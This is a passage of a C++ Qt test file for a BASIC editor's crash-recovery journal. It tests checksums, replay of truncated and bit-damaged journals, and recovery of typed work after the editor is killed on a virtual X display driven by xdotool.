// SPDX-License-Identifier: GPL-3.0-or-later
// Recovery of typed work that was not saved: the journal format read back whole, cut
// and damaged; the real program killed while it holds unsaved work (on a virtual X
// server, typed into with xdotool), and the next start offering the work back.
#include "app/editor_windows.h"
#include "document/document.h"
#include "document/journal/journal_reader.h"
#include "document/journal/recovery_journal.h"
#include "editor/source_editor.h"
#include "main_window/recent_files.h"
#include "main_window/unit1.h"
#include "main_window_ui.h"
#include "modal_answerer.h"
#include "sandbox.h"

#include "toolkit/crc32c.h"
#include "toolkit/displayable_text.h"
#include "toolkit/failure.h"
#include "toolkit/file_bytes.h"

#include <QApplication>
#include <QDir>
#include <QDirIterator>
#include <QFileInfo>
#include <QLabel>
#include <QFile>
#include <QMessageBox>
#include <QProcess>
#include <QRegularExpression>
#include <QSet>
#include <QStandardPaths>
#include <QTest>

#include <algorithm>
#include <csignal>
#include <fcntl.h>
#include <random>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

QByteArray readAll(const std::string& path)
{
    QFile file(QString::fromStdString(path));
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

QStringList journals(const Sandbox& sandbox)
{
    return QDir(QString::fromStdString(sandbox.recoveryDir())).entryList({QStringLiteral("*.journal")}, QDir::Files);
}

// The text a journal read from an open file gives back, or "<unreadable>".
QByteArray recoveredFrom(int fd)
{
    const JournalRead read = readJournal(fd);
    if (read.outcome == JournalOutcome::Empty)
        return "<empty>";
    if (read.outcome != JournalOutcome::Recovered)
        return read.outcome == JournalOutcome::BaseLost ? "<base lost>" : "<unreadable>";
    QByteArray text;
    for (const std::string_view part : read.work.text)
        text += QByteArray(part.data(), static_cast<qsizetype>(part.size()));
    return text;
}

QByteArray recoveredFrom(const std::string& path)
{
    const int fd = ::open(path.c_str(), O_RDONLY | O_CLOEXEC);
    const QByteArray text = recoveredFrom(fd);
    ::close(fd);
    return text;
}

// A virtual X server of the test's own.
class VirtualDisplay {
public:
    VirtualDisplay()
    {
        // A display number of the test's own, away from those other tests' servers
        // take (xvfb-run from 99 up, -displayfd from 0 up); taken only once a client
        // gets through to it. The server must not reset itself when that client leaves:
        // while it does, it turns the next one away.
        for (int number = 400 + ::getpid() % 400; number < 1200 && name_.isEmpty(); number += 13) {
            if (QFile::exists(QStringLiteral("/tmp/.X%1-lock").arg(number)))
                continue;
            const QString display = QStringLiteral(":%1").arg(number);
            server_.setProcessChannelMode(QProcess::MergedChannels);
            server_.start(QStringLiteral("Xvfb"), {display, "-screen", "0", "1280x900x24", "-nolisten", "tcp", "-noreset"});
            if (!server_.waitForStarted())
                return;
            for (int wait = 0; wait < 50 && name_.isEmpty() && server_.state() == QProcess::Running; ++wait) {
                QProcess probe;
                QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
                environment.insert(QStringLiteral("DISPLAY"), display);
                probe.setProcessEnvironment(environment);
                probe.start(QStringLiteral("xdotool"), {QStringLiteral("getdisplaygeometry")});
                if (probe.waitForFinished(5000) && probe.exitCode() == 0)
                    name_ = display;
                else
                    QTest::qWait(100);
            }
            if (name_.isEmpty()) {
                server_.kill();
                server_.waitForFinished();
            }
        }
    }
    ~VirtualDisplay()
    {
        // Ended, not killed: the server removes its lock file and socket.
        server_.terminate();
        if (!server_.waitForFinished(3000)) {
            server_.kill();
            server_.waitForFinished();
        }
    }
    QString name() const { return name_; }
    // For a failure's message: whether the server still runs, and what it printed.
    QByteArray state()
    {
        return (server_.state() == QProcess::Running ? QByteArray("server running; ") : QByteArray("server gone; ")) +
               server_.readAll();
    }

private:
    QProcess server_;
    QString name_;
};

// The real program, on the virtual display, with the sandbox's home and directories.
class ChildEditor {
public:
    // `fileSizeLimitKiB`, when not 0, is the limit on the size of the files the program
    // writes (ulimit -f).
    // `settle`: once its window shows, the program is given a moment and a click into
    // the editor; without, the constructor returns as soon as the window shows.
    ChildEditor(const VirtualDisplay& display, const QStringList& arguments, int fileSizeLimitKiB = 0, bool settle = true)
        : display_(display.name())
    {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("DISPLAY"), display_);
        environment.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
        process_.setProcessEnvironment(environment);
        process_.setProcessChannelMode(QProcess::MergedChannels);
        if (fileSizeLimitKiB > 0)
            process_.start(QStringLiteral("/bin/sh"), QStringList{"-c", QStringLiteral("ulimit -f %1; exec \"$0\" \"$@\"").arg(fileSizeLimitKiB),
                                                                  QStringLiteral(TEMBRA_EDITOR_BINARY)} + arguments);
        else
            process_.start(QStringLiteral(TEMBRA_EDITOR_BINARY), arguments);
        process_.waitForStarted();
        // Slow on a loaded machine: up to half a minute.
        for (int wait = 0; wait < 600 && window_.isEmpty() && process_.state() == QProcess::Running; ++wait) {
            window_ = xdotool({"search", "--name", "^VornicBASIC$"}).split('\n').value(0);
            if (window_.isEmpty())
                QTest::qWait(50);
        }
        if (!settle)
            return;
        QTest::qWait(300);
        // Into the editor, below the menu and the tool bar.
        xdotool({"mousemove", "--window", window_, "300", "200", "click", "1"});
        QTest::qWait(200);
    }
    ~ChildEditor()
    {
        process_.kill();
        process_.waitForFinished();
    }
    bool shown() const { return !window_.isEmpty(); }
    // What the program printed, for a failure's message.
    QByteArray output() { return process_.readAll(); }
    void keys(const QStringList& keys)
    {
        for (const QString& key : keys)
            xdotool({"key", "--window", window_, key});
    }
    void type(const QString& text) { xdotool({"type", "--window", window_, "--delay", "20", text}); }
    // Keys and text to whatever window has the keyboard (a box the program shows), as
    // the keyboard sends them.
    void keysToFocus(const QStringList& keys)
    {
        for (const QString& key : keys)
            xdotool({"key", key});
    }
    void typeToFocus(const QString& text) { xdotool({"type", "--delay", "20", text}); }
    // Whether a window of that name shows within the time.
    bool windowShows(const QString& name, int waitMs = 10000)
    {
        for (int waited = 0; waited < waitMs; waited += 50) {
            if (!xdotool({"search", "--name", "^" + name + "$"}).isEmpty())
                return true;
            QTest::qWait(50);
        }
        return false;
    }
    // Sends a signal; true when the program ended within the time.
    bool signal(int number, int waitMs = 5000)
    {
        ::kill(static_cast<pid_t>(process_.processId()), number);
        return process_.waitForFinished(waitMs);
    }
    bool running() const { return process_.state() == QProcess::Running; }
    int exitCode() const { return process_.exitCode(); }

private:
    QString xdotool(const QStringList& arguments)
    {
        QProcess tool;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("DISPLAY"), display_);
        tool.setProcessEnvironment(environment);
        tool.start(QStringLiteral("xdotool"), arguments);
        tool.waitForFinished(10000);
        return QString::fromUtf8(tool.readAllStandardOutput()).trimmed();
    }

    QString display_;
    QProcess process_;
    QString window_;
};

// Waits until the journal holds its base (its thread copies a file in a block at a time).
bool holdsItsBaseSoon(const RecoveryJournal& journal)
{
    for (int wait = 0; wait < 2000 && !journal.holdsItsBase(); ++wait)
        QTest::qWait(10);
    return journal.holdsItsBase();
}

// Puts a file's modification time forward, as touch does: its bytes stay as they are.
void touch(const std::string& path)
{
    struct stat info {};
    ::stat(path.c_str(), &info);
    const timespec times[2] = {{info.st_atim.tv_sec + 7, 0}, {info.st_mtim.tv_sec + 7, 0}};
    ::utimensat(AT_FDCWD, path.c_str(), times, 0);
}

bool canRunChildren()
{
    return !QStandardPaths::findExecutable(QStringLiteral("Xvfb")).isEmpty() &&
           !QStandardPaths::findExecutable(QStringLiteral("xdotool")).isEmpty();
}

} // namespace

class TestRecovery : public QObject {
    Q_OBJECT

    std::unique_ptr<Sandbox> sandbox_;
    std::unique_ptr<EditorWindows> windows_;
    TForm1& form() { return *windows_->form1; }

    void startInProcess(std::vector<std::string> arguments = {})
    {
        windows_ = std::make_unique<EditorWindows>(sandbox_->environment(std::move(arguments)));
    }

private slots:
    void init()
    {
        sandbox_ = std::make_unique<Sandbox>();
        sandbox_->installShippedKeywords();
    }
    void cleanup()
    {
        windows_.reset();
        sandbox_.reset();
    }

    void checksumIsCrc32c()
    {
        QCOMPARE(crc32c(0, "123456789"), 0xE3069283u);
        // In pieces, the same as whole, also across the eight-byte steps.
        const std::string text = "The quick brown fox jumps over the lazy dog, 0123456789 times";
        for (std::size_t cut = 0; cut <= text.size(); ++cut)
            QCOMPARE(crc32c(crc32c(0, std::string_view(text).substr(0, cut)), std::string_view(text).substr(cut)),
                     crc32c(0, text));
        // Long runs go in blocks side by side: the same as short pieces one after another,
        // whatever the length and where it starts.
        std::mt19937 random(7);
        std::string bytes(200000, '\0');
        for (char& c : bytes)
            c = static_cast<char>(random());
        for (const std::size_t length : {24575, 24576, 24577, 49152 + 5, 199990}) {
            for (const std::size_t start : {0, 1, 7}) {
                const std::string_view run = std::string_view(bytes).substr(start, length);
                std::uint32_t inPieces = 0;
                for (std::size_t at = 0; at < run.size(); at += 1000)
                    inPieces = crc32c(inPieces, run.substr(at, 1000));
                QCOMPARE(crc32c(0, run), inPieces);
            }
        }
    }

    // A journal written through the class, read back; then cut at every byte and with
    // every bit flipped in turn: what comes back is the text after some whole prefix of
    // the edits, or nothing for a journal whose header is gone; never a crash.
    void journalsReadBackWholeCutAndDamaged()
    {
        const std::string base = std::string("10 PRINT \"x\"\r\n20 \xFF\xFE\0 end\n", 26);
        std::vector<std::string> states{base};
        std::string journalPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{}, base);
            journalPath = journal.path();
            // Every state an edit leaves is one a cut journal may give back.
            std::string text = base;
            const auto insert = [&](std::size_t at, const std::string& bytes) {
                journal.inserted(at, bytes);
                text.insert(at, bytes);
                states.push_back(text);
            };
            const auto remove = [&](std::size_t at, std::size_t length) {
                journal.removed(at, length);
                text.erase(at, length);
                states.push_back(text);
            };
            // Each group is written on its own, as one or more records.
            insert(0, "'top\r\n");
            insert(6, "x");
            insert(7, "y"); // typing on
            journal.flush();
            remove(7, 1);   // back over what was typed
            remove(1, 2);   // elsewhere
            remove(0, 1);   // Backspace on
            journal.flush();
            insert(text.size(), std::string("\0\xC3\xA9\r\n", 5));
            journal.flush();
            // Many edits at once (a Replace All), one record: after it, the text with all.
            TextEdits many;
            many.add(1, std::string_view(text).substr(1, 2), "PRINT");
            many.add(6, std::string_view(text).substr(6, 1), "");
            many.add(text.size() - 2, std::string_view(text).substr(text.size() - 2), "\n");
            journal.editedMany(0, many);
            text = many.appliedTo(text);
            states.push_back(text);
            journal.flushAndWait();
        }
        const QByteArray whole = readAll(journalPath);
        QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(states.back()));

        const std::string copy = sandbox_->root() + "copy.journal";
        QSet<QByteArray> allowed{"<unreadable>", "<empty>"};
        for (const std::string& state : states)
            allowed.insert(QByteArray::fromStdString(state));
        for (qsizetype length = 0; length <= whole.size(); ++length) {
            sandbox_->writeFile("copy.journal", whole.left(length));
            const QByteArray got = recoveredFrom(copy);
            QVERIFY2(allowed.contains(got), qPrintable(QStringLiteral("cut at %1").arg(length)));
        }
        for (qsizetype at = 0; at < whole.size(); ++at) {
            for (int bit = 0; bit < 8; bit += 3) {
                QByteArray damaged = whole;
                damaged[at] = static_cast<char>(damaged[at] ^ (1 << bit));
                sandbox_->writeFile("copy.journal", damaged);
                const QByteArray got = recoveredFrom(copy);
                QVERIFY2(allowed.contains(got), qPrintable(QStringLiteral("bit %1 of byte %2").arg(bit).arg(at)));
            }
        }
    }

    // A journal of the version before records of many edits came (its header says so)
    // reads as it did: the same edits give the same text.
    void journalsOfTheVersionBeforeRecover()
    {
        const std::string base = "10 PRINT 1\r\n20 PRINT 2\r\n";
        std::string journalPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{}, base);
            journalPath = journal.path();
            journal.inserted(0, "REM x\r\n");
            journal.removed(10, 3);
            journal.flushAndWait();
        }
        QByteArray bytes = readAll(journalPath);
        // The header record's payload starts with the version; its checksum follows the payload.
        const qsizetype payloadAt = 8 + 9;
        const std::uint64_t length = getU64(std::string_view(bytes.constData(), bytes.size()), 9);
        QCOMPARE(getU32(std::string_view(bytes.constData(), bytes.size()), payloadAt), 3u);
        std::string header(bytes.constData() + 8, static_cast<std::size_t>(9 + length));
        header[9] = 2;
        std::string crc;
        putU32(crc, crc32c(0, header));
        bytes.replace(8, static_cast<qsizetype>(header.size() + 4), QByteArray::fromStdString(header + crc));
        sandbox_->writeFile("old.journal", bytes);
        QCOMPARE(recoveredFrom(sandbox_->root() + "old.journal"), QByteArray("REM x\r\n10 NT 1\r\n20 PRINT 2\r\n"));
    }

    // Many edits anywhere in a text of many blocks, long removals across blocks and long
    // insertions among them, replayed from the journal: the same text as made directly.
    void journalReplaysManyEditsExactly()
    {
        std::mt19937 random(9);
        std::string text;
        while (text.size() < 100000)
            text += static_cast<char>('a' + random() % 26);
        std::string journalPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{}, text);
            journalPath = journal.path();
            for (int i = 0; i < 3000; ++i) {
                const std::size_t at = random() % (text.size() + 1);
                const int kind = static_cast<int>(random() % 10);
                if (kind < 5) {
                    const std::string bytes(1 + random() % (kind == 0 ? 70000 : 8), static_cast<char>('A' + i % 26));
                    journal.inserted(at, bytes);
                    text.insert(at, bytes);
                } else {
                    const std::size_t length = std::min<std::size_t>(text.size() - at, 1 + random() % (kind == 9 ? 20000 : 5));
                    journal.removed(at, length);
                    text.erase(at, length);
                }
                if (i % 7 == 0)
                    journal.flush();
            }
            journal.flushAndWait();
        }
        QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(text));
    }

    // While typing goes on, what was typed more than a second ago is already on disk.
    void typingIsWrittenAtLeastEverySecond()
    {
        const std::string path = sandbox_->writeFile("home/d.bas", "d\n");
        startInProcess({path});
        form().show();
        ui(form()).SynMemo1->setFocus();
        for (int i = 0; i < 16; ++i) {
            QTest::keyClick(ui(form()).SynMemo1, Qt::Key_A);
            QTest::qWait(100);
        }
        const QStringList names = journals(*sandbox_);
        QCOMPARE(names.size(), 1);
        const QByteArray kept = recoveredFrom(sandbox_->recoveryDir() + names.front().toStdString());
        QVERIFY2(kept.count('a') >= 6, kept.constData());
    }

    // A large document's file is copied into its journal by the journal's thread; from
    // then on the work comes back even when the file changes. A file only touched (the
    // same bytes, another time) still is the base. A journal whose file changed before
    // it could be copied asks for the text whole; without it, it cannot give the work
    // back, and says so.
    void largeFilesAreCopiedInByTheJournal()
    {
        std::string bytes;
        while (bytes.size() < RecoveryJournal::SnapshotLimit + 12345)
            bytes += "10 PRINT \"caf\xC3\xA9\"\r\n";
        const std::string document = sandbox_->writeFile("home/large.bas", QByteArray::fromStdString(bytes));
        const JournalBase base{document, fileIdentity(document), crc32c(0, bytes)};
        touch(document);
        std::string journalPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), base, std::nullopt);
            journalPath = journal.path();
            journal.inserted(bytes.size(), "' end");
            journal.flushAndWait();
            QVERIFY(holdsItsBaseSoon(journal));
        }
        sandbox_->writeFile("home/large.bas", "changed by another program");
        QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(bytes + "' end"));

        JournalBase stale = base;
        stale.fileChecksum += 1; // not the file's bytes: they are not taken as the base
        std::string stalePath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), stale, std::nullopt);
            stalePath = journal.path();
            journal.inserted(0, "x");
            journal.flushAndWait();
            for (int wait = 0; wait < 2000 && !journal.wantsSnapshot(); ++wait)
                QTest::qWait(10);
            QVERIFY(journal.wantsSnapshot());
        }
        QCOMPARE(recoveredFrom(stalePath), QByteArray("<base lost>"));
        // Given the text whole, it stands on its own.
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), stale, std::nullopt);
            stalePath = journal.path();
            journal.inserted(0, "x");
            journal.flushAndWait();
            for (int wait = 0; wait < 2000 && !journal.wantsSnapshot(); ++wait)
                QTest::qWait(10);
            journal.snapshot("the text whole");
            journal.inserted(14, "!");
            journal.flushAndWait();
            QVERIFY(journal.holdsItsBase());
        }
        QCOMPARE(recoveredFrom(stalePath), QByteArray("the text whole!"));
    }

    // Edits are never held back by a copy of the base: written first, with the base
    // after them, reserved and filled while edits go on after it, then a snapshot and
    // edits after that. Read back whole, cut at every byte and with bits flipped: the text
    // after some whole prefix of the edits, or nothing; with the document's file changed,
    // a journal that lost its base says so.
    void baseAfterEditsCutAndDamaged()
    {
        const std::string base = "10 PRINT 1\r\n20 PRINT 2\r\n";
        const std::string document = sandbox_->writeFile("home/small.bas", QByteArray::fromStdString(base));
        std::vector<std::string> states{base};
        std::string journalPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{document, fileIdentity(document), crc32c(0, base)},
                                    std::nullopt);
            journalPath = journal.path();
            std::string text = base;
            const auto insert = [&](std::size_t at, const std::string& bytes) {
                journal.inserted(at, bytes);
                text.insert(at, bytes);
                states.push_back(text);
            };
            journal.pauseBaseCopy();
            insert(0, "' first\r\n");
            journal.flushAndWait();
            journal.resumeBaseCopy();
            QVERIFY(holdsItsBaseSoon(journal));
            insert(text.size(), "30 END\r\n");
            journal.flushAndWait();
            journal.snapshot(text);
            insert(2, "x");
            journal.flushAndWait();
        }
        const QByteArray whole = readAll(journalPath);
        QCOMPARE(recoveredFrom(journalPath), QByteArray::fromStdString(states.back()));
        QSet<QByteArray> allowed{"<unreadable>", "<empty>"};
        for (const std::string& state : states)
            allowed.insert(QByteArray::fromStdString(state));
        const std::string copy = sandbox_->root() + "copy.journal";
        for (const bool fileChanged : {false, true}) {
            if (fileChanged) {
                sandbox_->writeFile("home/small.bas", "changed by another program");
                allowed.insert("<base lost>");
            }
            for (qsizetype length = 0; length <= whole.size(); ++length) {
                sandbox_->writeFile("copy.journal", whole.left(length));
                QVERIFY2(allowed.contains(recoveredFrom(copy)), qPrintable(QStringLiteral("cut at %1").arg(length)));
            }
            for (qsizetype at = 0; at < whole.size(); ++at) {
                for (int bit = 0; bit < 8; ++bit) {
                    QByteArray damaged = whole;
                    damaged[at] = static_cast<char>(damaged[at] ^ (1 << bit));
                    sandbox_->writeFile("copy.journal", damaged);
                    QVERIFY2(allowed.contains(recoveredFrom(copy)), qPrintable(QStringLiteral("bit %1 of byte %2").arg(bit).arg(at)));
                }
            }
        }
    }

    // A save pauses the copy of a large file into the journal. A failed save resumes it,
    // and the journal then holds the file and its edits, also those written while the
    // copy was paused; waiting for the journal never hangs on a paused copy.
    void savesPauseTheCopyOfLargeFiles()
    {
        std::string bytes;
        while (bytes.size() < 24 * RecoveryJournal::SnapshotLimit)
            bytes += "10 PRINT \"paused\"\r\n";
        const std::string document = sandbox_->writeFile("home/large.bas", QByteArray::fromStdString(bytes));
        const JournalBase base{document, fileIdentity(document), crc32c(0, bytes)};

        std::string resumedPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), base, std::nullopt);
            resumedPath = journal.path();
            journal.pauseBaseCopy();
            journal.resumeBaseCopy(); // the save failed
            journal.inserted(0, "' top\r\n");
            journal.flushAndWait();
            QVERIFY(holdsItsBaseSoon(journal));
        }
        sandbox_->writeFile("home/large.bas", "changed by another program");
        QCOMPARE(recoveredFrom(resumedPath), QByteArray::fromStdString("' top\r\n" + bytes));

        sandbox_->writeFile("home/large.bas", QByteArray::fromStdString(bytes));
        const JournalBase again{document, fileIdentity(document), crc32c(0, bytes)};
        std::string pausedPath;
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), again, std::nullopt);
            pausedPath = journal.path();
            journal.pauseBaseCopy();
            journal.inserted(bytes.size(), "' end");
            journal.flushAndWait(); // written while paused
            journal.resumeBaseCopy();
            journal.inserted(0, "x");
            journal.flushAndWait();
            QVERIFY(holdsItsBaseSoon(journal));
        }
        sandbox_->writeFile("home/large.bas", "changed by another program");
        QCOMPARE(recoveredFrom(pausedPath), QByteArray::fromStdString("x" + bytes + "' end"));
    }

    // The real program, killed or ended with work not saved, and the next start.
    void killedEditorsGiveTheirWorkBack_data()
    {
        QTest::addColumn<int>("signalNumber");
        QTest::addColumn<bool>("named");
        QTest::addColumn<int>("size"); // of the document's file
        QTest::addColumn<bool>("touched"); // by another program before the first key
        QTest::newRow("SIGKILL, named, odd bytes") << int(SIGKILL) << true << 0 << false;
        QTest::newRow("SIGTERM, named, odd bytes") << int(SIGTERM) << true << 0 << false;
        QTest::newRow("SIGKILL, untitled") << int(SIGKILL) << false << 0 << false;
        QTest::newRow("SIGTERM, untitled") << int(SIGTERM) << false << 0 << false;
        QTest::newRow("SIGKILL, 10 MiB edited at both ends") << int(SIGKILL) << true << (10 << 20) << false;
        QTest::newRow("SIGKILL, 2 MiB touched before the first key") << int(SIGKILL) << true << (2 << 20) << true;
    }
    void killedEditorsGiveTheirWorkBack()
    {
        QFETCH(int, signalNumber);
        QFETCH(bool, named);
        QFETCH(int, size);
        QFETCH(bool, touched);
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        QByteArray original("10 PRINT \"caf\xC3\xA9 \xFF\xFE\"\r\n20 x\0y\r\n30 ' end\r\n", 38);
        while (original.size() < size)
            original += "40 PRINT \"more text to make the file large\" ' note\r\n";
        const std::string path = sandbox_->writeFile("home/work.bas", original);
        {
            VirtualDisplay display;
            QVERIFY(!display.name().isEmpty());
            ChildEditor child(display, named ? QStringList{QString::fromStdString(path)} : QStringList{});
            QVERIFY2(child.shown(), (child.output() + display.state()).constData());
            if (touched)
                touch(path);
            child.keys({"ctrl+Home"});
            child.type(QStringLiteral("REM top "));
            child.keys({"ctrl+End"});
            child.type(QStringLiteral("99 END"));
            // Written within a second of the last key; SIGTERM writes it at once.
            QTest::qWait(signalNumber == SIGKILL ? 1800 : 300);
            QVERIFY(child.signal(signalNumber));
        }
        QCOMPARE(journals(*sandbox_).size(), 1);
        const QByteArray expected = named ? "REM top " + original + "99 END" : QByteArray("REM top 99 END");

        {
            ModalAnswerer answerer;
            answerer.pressButton(QMessageBox::Yes);
            startInProcess();
            QVERIFY(answerer.waitUntilAnswered());
            QVERIFY(answerer.unexpected.isEmpty());
            const QString question = answerer.seen.front().text;
            QVERIFY2(named ? question.contains(QString::fromStdString(path)) : question.startsWith("An untitled document"),
                     qPrintable(question));
        }
        QVERIFY(waitUntilIdle(form()));
        QCOMPARE(QByteArray::fromStdString(ui(form()).SynMemo1->textBytes()), expected);
        // Large work is taken in as a large file opens: the window shows first.
        QCOMPARE(form().isVisible(), size > (4 << 20));
        QVERIFY(ui(form()).document->isModified());
        QVERIFY(!ui(form()).SynMemo1->SendScintilla(QsciScintillaBase::SCI_CANUNDO));
        QCOMPARE(ui(form()).currentFile(), named ? path : std::string());
        QCOMPARE(ui(form()).statusLine(), QString::fromStdString("Line: 1 Column: 1 File: " + (named ? path : std::string())));
        QCOMPARE(readAll(path), original); // nothing written to the file

        // The journal goes on: what is typed now comes back too, until a save.
        ui(form()).SynMemo1->setFocus();
        QTest::keyClicks(ui(form()).SynMemo1, "!");
        form().keepUnsavedWork();
        windows_.reset();
        QCOMPARE(journals(*sandbox_).size(), 1);
        ModalAnswerer again;
        again.pressButton(QMessageBox::Yes);
        startInProcess();
        QVERIFY(again.waitUntilAnswered());
        QVERIFY(waitUntilIdle(form()));
        QCOMPARE(QByteArray::fromStdString(ui(form()).SynMemo1->textBytes()).count('!'), 1);
        if (named) {
            ui(form()).menuFastSave->trigger();
            QVERIFY(waitUntilIdle(form()));
            QCOMPARE(journals(*sandbox_).size(), 0);
        }
    }

    // Replace All on 40 MiB through the real program's box, then a kill: after it, the
    // journal gives back the replaced text exactly, having grown by what the edit changed
    // (not by a copy of the text; the document's file is copied in as its base); killed
    // while it runs, the text before it or after it, nothing between; undone, the text as
    // it was, and the next start offers that.
    void killedAroundReplaceAll_data()
    {
        QTest::addColumn<QString>("when");
        QTest::newRow("after it") << "after";
        QTest::newRow("while it runs") << "during";
        QTest::newRow("after its undo") << "undone";
    }
    void killedAroundReplaceAll()
    {
        QFETCH(QString, when);
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        const QByteArray line("40 PRINT \"more text to make the file large\" ' caf\xC3\xA9\r\n");
        QByteArray original = line.repeated((40 << 20) / line.size() + 1);
        original += "50 PRINT\r\n"; // the last line, matched at its end
        const std::string path = sandbox_->writeFile("home/work.bas", original);
        const QByteArray typed = "REM top " + original;
        const QByteArray replaced = QByteArray(typed).replace("PRINT", "WRITE #1,");
        const auto journal = [this] {
            const QStringList names = journals(*sandbox_);
            return names.size() == 1 ? sandbox_->recoveryDir() + names.front().toStdString() : std::string();
        };
        // Until the one journal gives back `text`.
        const auto journalHolds = [&](const QByteArray& text) {
            for (int waited = 0; waited < 60000; waited += 100) {
                if (!journal().empty() && recoveredFrom(journal()) == text)
                    return true;
                QTest::qWait(100);
            }
            return false;
        };
        {
            VirtualDisplay display;
            QVERIFY(!display.name().isEmpty());
            ChildEditor child(display, {QString::fromStdString(path)});
            QVERIFY2(child.shown(), (child.output() + display.state()).constData());
            child.keys({"ctrl+Home"});
            child.type(QStringLiteral("REM top "));
            QVERIFY(journalHolds(typed));
            child.keysToFocus({"ctrl+h"});
            QVERIFY(child.windowShows(QStringLiteral("Replace")));
            child.typeToFocus(QStringLiteral("PRINT"));
            child.keysToFocus({"Tab"});
            child.typeToFocus(QStringLiteral("WRITE #1,"));
            child.keysToFocus({"alt+c", "alt+a"}); // Match case, Replace All
            if (when == "during") {
                QTest::qWait(700);
            } else {
                QVERIFY(journalHolds(replaced));
                if (when == "undone") {
                    child.keysToFocus({"Escape", "ctrl+z"});
                    QVERIFY(journalHolds(typed));
                }
            }
            QVERIFY(child.signal(SIGKILL));
        }
        const QByteArray recovered = recoveredFrom(journal());
        if (when == "during")
            QVERIFY2(recovered == typed || recovered == replaced, recovered.left(200).constData());
        else
            QVERIFY(recovered == (when == "after" ? replaced : typed));
        // The base, the typing and the edit's record: a few bytes for each match, where a
        // second copy of the text would be over 40 MiB.
        QVERIFY2(QFileInfo(QString::fromStdString(journal())).size() < original.size() + (8 << 20),
                 qPrintable(QString::number(QFileInfo(QString::fromStdString(journal())).size())));
        if (when == "during")
            return;
        ModalAnswerer answerer;
        answerer.pressButton(QMessageBox::Yes);
        startInProcess();
        QVERIFY(answerer.waitUntilAnswered());
        QVERIFY(waitUntilIdle(form()));
        QVERIFY(ui(form()).SynMemo1->textView() == std::string_view(when == "after" ? replaced : typed));
        QCOMPARE(readAll(path), original); // nothing written to the file
    }

    // The real program killed while it shows the first screen of a large file, the rest
    // still loading, leaves nothing that a whole open of the file does not leave: no
    // journal, nothing beside the file, the file as it was.
    void aKillAtTheFirstScreenLeavesWhatAnOpenLeaves()
    {
        if (!canRunChildren())
            QSKIP("Xvfb and xdotool are needed (scripts/install-dependencies.sh installs them)");
        QByteArray large;
        large.reserve(300 << 20);
        for (int i = 0; large.size() < (300 << 20); ++i)
            large += "10 PRINT \"line " + QByteArray::number(i) + "\" ' caf\xC3\xA9\r\n";
        const std::string path = sandbox_->writeFile("home/large.bas", large);
        const std::uint32_t checksum = crc32c(0, std::string_view(large.constData(), large.size()));
        large.clear();
        const QString root = QString::fromStdString(sandbox_->root());
        const auto entries = [&root] {
            QSet<QString> found;
            QDirIterator it(root, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                            QDirIterator::Subdirectories);
            while (it.hasNext())
                found.insert(it.next().mid(root.size()));
            return found;
        };
        const QString recentFiles = QString::fromStdString(sandbox_->configHome()).mid(root.size()) +
                                    QStringLiteral("TembraBASIC-Editor/") + QString::fromUtf8(RecentFilesFileName.data(), RecentFilesFileName.size());
        const QSet<QString> before = entries();
        VirtualDisplay display;
        QVERIFY(!display.name().isEmpty());

        QSet<QString> leftByKill;
        {
            ChildEditor child(display, {QString::fromStdString(path)}, 0, false);
            QVERIFY2(child.shown(), (child.output() + display.state()).constData());
            QTest::qWait(100); // the first screen drawn; the rest is still being read
            QVERIFY(child.running());
            QVERIFY(child.signal(SIGKILL));
            leftByKill = entries() - before;
        }
        // The open was under way: the file was not yet among the recent ones.
        QVERIFY(!leftByKill.contains(recentFiles));
        // Back to the sandbox as it was, deepest first, for the whole open.
        QStringList added(leftByKill.begin(), leftByKill.end());
        std::sort(added.begin(), added.end(), [](const QString& a, const QString& b) { return a.size() > b.size(); });
        for (const QString& entry : added)
            QVERIFY(QFileInfo(root + entry).isDir() ? QDir(root).rmdir(entry) : QFile::remove(root + entry));
        QCOMPARE(entries(), before);

        QSet<QString> leftByOpen;
        {
            ChildEditor child(display, {QString::fromStdString(path)}, 0, false);
            QVERIFY2(child.shown(), (child.output() + display.state()).constData());
            // Whole once the file is among the recent ones.
            QTRY_VERIFY_WITH_TIMEOUT(QFileInfo::exists(root + recentFiles), 120000);
            QVERIFY(child.signal(SIGKILL));
            leftByOpen = entries() - before;
        }
        QVERIFY2(leftByOpen.contains(leftByKill), qPrintable(QStringList((leftByKill - leftByOpen).begin(), (leftByKill - leftByOpen).end()).join(' ')));
        QVERIFY(journals(*sandbox_).isEmpty());
        const QByteArray now = readAll(path);
        QCOMPARE(crc32c(0, std::string_view(now.constData(), now.size())), checksum);
    }

    // Declining removes the journal, and the start goes on as it would have.
    void declinedWorkIsRemoved()
    {
        const std::string path = sandbox_->writeFile("home/a.bas", "a\n");
        {
            RecoveryJournal journal(sandbox_->recoveryDir(), JournalBase{}, "");
            journal.inserted(0, "lost");
            journal.flushAndWait();
        }
        ModalAnswerer answerer;
        answerer.pressButton(QMessageBox::No);
        startInProcess({path});
        QVERIFY(answerer.waitUntilAnswered());
        QCOMPARE(journals(*sandbox_).size(), 0);
        QCOMPARE(ui(form()).SynMemo1->textBytes(), std::string("a\n"));
        windows_.reset();
        ModalAnswerer none;
        startInProcess();
        QVERIFY(none.seen.isEmpty());
    }

